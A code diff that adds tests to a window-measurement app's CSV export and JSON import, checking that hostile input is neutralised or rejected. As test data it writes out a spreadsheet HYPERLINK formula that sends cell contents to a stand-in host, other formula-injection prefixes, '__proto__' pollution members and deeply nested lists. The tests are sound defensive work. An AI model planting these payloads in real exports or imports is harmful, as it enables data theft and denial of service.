@@ -213,6 +213,23 @@ describe('exportMeasurementsAsCSV', () => {
     expect(rows[2][2]).toBe('36');
   });
 
+  it.each([
+    ['=HYPERLINK("http://example.invalid/?x="&A1,"Click")', `"'=HYPERLINK(""http://example.invalid/?x=""&A1,""Click"")"`],
+    ['=1+1', "'=1+1"],
+    ['+1+1', "'+1+1"],
+    ['@SUM(1,1)', `"'@SUM(1,1)"`],
+    ['-2+3', "'-2+3"],
+    ['\tcmd', "'\tcmd"],
+    ['\rcmd', `"'\rcmd"`],
+    ['-1.5', '-1.5'],
+    ['+2', '+2'],
+    ['Kitchen = 2', 'Kitchen = 2'],
+  ])('writes the nickname %j so no spreadsheet runs it, as %j', async (nickname, cell) => {
+    useStoreWith({ [LIST]: storedWindows({ ...WINDOW, nickname }) });
+    await service.exportMeasurementsAsCSV();
+    expect(writtenText().split('\n').slice(1).join('\n').startsWith(`${cell},`)).toBe(true);
+  });
+
   it('gives a line of eleven empty fields for an element that is not a record', async () => {
     useStoreWith({ [LIST]: '[7]' });
     await service.exportMeasurementsAsCSV();
@@ -286,11 +303,12 @@ describe('importProjectFromJSON', () => {
   });
 
   it('stores a "__proto__" member as a plain member', async () => {
-    const text = '{"projectName":"p","data":{"measurements":[{"__proto__":{"id":"x"},"id":"1"}],"settings":{"__proto__":{"sill":99}}}}';
-    fakes.offerFile(text);
+    const record = `{"__proto__":{"id":"x"},${JSON.stringify(WINDOW).slice(1)}`;
+    const settings = `{"__proto__":{"sill":99},${JSON.stringify(FULL.data.settings).slice(1)}`;
+    fakes.offerFile(`{"projectName":"p","data":{"measurements":[${record}],"settings":${settings}}}`);
     await service.importProjectFromJSON();
-    expect(harness.store.data.get(LIST)).toBe('[{"__proto__":{"id":"x"},"id":"1"}]');
-    expect(harness.store.data.get(SETTINGS)).toBe('{"__proto__":{"sill":99}}');
+    expect(harness.store.data.get(LIST)).toBe(`[${record}]`);
+    expect(harness.store.data.get(SETTINGS)).toBe(settings);
     expect(({} as Record<string, unknown>).sill).toBeUndefined();
   });
 
@@ -341,6 +359,60 @@ describe('importProjectFromJSON', () => {
       'Error importing project data: Error: disk full',
       'Error importing project: Error: disk full',
     ]);
+  });
+
+  const windowText = JSON.stringify(WINDOW);
+  const withHeight = (height: string) => windowText.replace('"height":36', `"height":${height}`);
+
+  it.each([
+    ['a height of 1e309', withHeight('1e309'), 'Measurement 2 has a height that is not a finite number.'],
+    ['a null height', withHeight('null'), 'Measurement 2 has a height that is not a finite number.'],
+    ['a height written as text', withHeight('"36"'), 'Measurement 2 has a height that is not a finite number.'],
+    ['a missing piece', windowText.replace('"sill":31.5,', ''), 'Measurement 2 has a sill that is not a finite number.'],
+    ['a nickname that is not a text', windowText.replace('"Window #1"', '7'), 'Measurement 2 has a nickname that is not a text.'],
+    ['a record that is not an object', '"x"', 'Measurement 2 is not an object.'],
+  ])('refuses a window list holding %s and leaves every key as it was', async (_name, second, message) => {
+    const before = { [LIST]: '[{"id":"old"}]', [BOARDS]: 'old boards' };
+    useStoreWith(before);
+    fakes.offerFile(`{"projectName":"p","data":{"measurements":[${windowText},${second}],"boardConfiguration":{"sizes":[],"prices":{}}}}`);
+    await expect(service.importProjectFromJSON()).rejects.toThrow(message);
+    expect(Object.fromEntries(harness.store.data)).toEqual(before);
+    expect(storeWrites()).toEqual([]);
+  });
+
+  it.each([
+    ['a board configuration 5,000 lists deep', `{"projectName":"p","data":{"measurements":[${JSON.stringify(WINDOW)}],"boardConfiguration":${'['.repeat(5000)}${']'.repeat(5000)}}}`],
+    ['settings without their offsets', `{"projectName":"p","data":{"measurements":[${JSON.stringify(WINDOW)}],"settings":{"sill":1}}}`],
+    ['a saw kerf above 1', `{"projectName":"p","data":{"measurements":[],"boardConfiguration":{"sizes":["8"],"prices":{"8":1},"kerf":2}}}`],
+    ['a board size that is an object', `{"projectName":"p","data":{"measurements":[],"boardConfiguration":{"sizes":[{}],"prices":{}}}}`],
+  ])('refuses %s before writing anything', async (_name, text) => {
+    useStoreWith({ [LIST]: 'kept' });
+    fakes.offerFile(text);
+    await expect(service.importProjectFromJSON()).rejects.toThrow();
+    expect(storeWrites()).toEqual([]);
+    expect(harness.store.data.get(LIST)).toBe('kept');
+  });
+
+  it.each(['0.125', '0'])('imports a saw kerf of %s byte for byte', async (kerf) => {
+    const boards = `{"sizes":["8"],"prices":{"8":12},"kerf":${kerf}}`;
+    fakes.offerFile(`{"projectName":"p","data":{"boardConfiguration":${boards}}}`);
+    await service.importProjectFromJSON();
+    expect(harness.store.data.get(BOARDS)).toBe(boards);
+  });
+
+  it('refuses a saw kerf out of range with a clear message', async () => {
+    fakes.offerFile('{"projectName":"p","data":{"boardConfiguration":{"sizes":["8"],"prices":{"8":12},"kerf":-1}}}');
+    await expect(service.importProjectFromJSON()).rejects.toThrow('Imported saw kerf must be a number from 0 to 1.');
+  });
+
+  it('imports under a project name 100,000 lists deep and cuts a huge name in its message', async () => {
+    fakes.offerFile(`{"projectName":${'['.repeat(100000)}${']'.repeat(100000)},"data":{"measurements":[]}}`);
+    await expect(service.importProjectFromJSON()).resolves.toMatchObject({ message: 'Project "project" imported successfully' });
+    expect(harness.store.data.get(LIST)).toBe('[]');
+    fakes.offerFile(JSON.stringify({ projectName: 'n'.repeat(300), data: { measurements: [] } }));
+    await expect(service.importProjectFromJSON()).resolves.toMatchObject({
+      message: `Project "${'n'.repeat(200)}…" imported successfully`,
+    });
   });
 
   it('writes nothing when the earlier texts cannot be read', async () => {
